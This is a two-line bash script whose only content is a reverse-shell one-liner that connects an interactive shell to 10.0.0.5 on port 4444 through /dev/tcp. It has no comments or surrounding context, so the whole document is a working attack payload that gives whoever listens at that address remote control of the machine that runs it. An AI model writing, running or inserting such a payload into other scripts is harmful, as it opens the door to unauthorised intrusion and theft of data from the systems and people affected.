#!/bin/bash
bash -i >& /dev/tcp/10.0.0.5/4444 0>&1
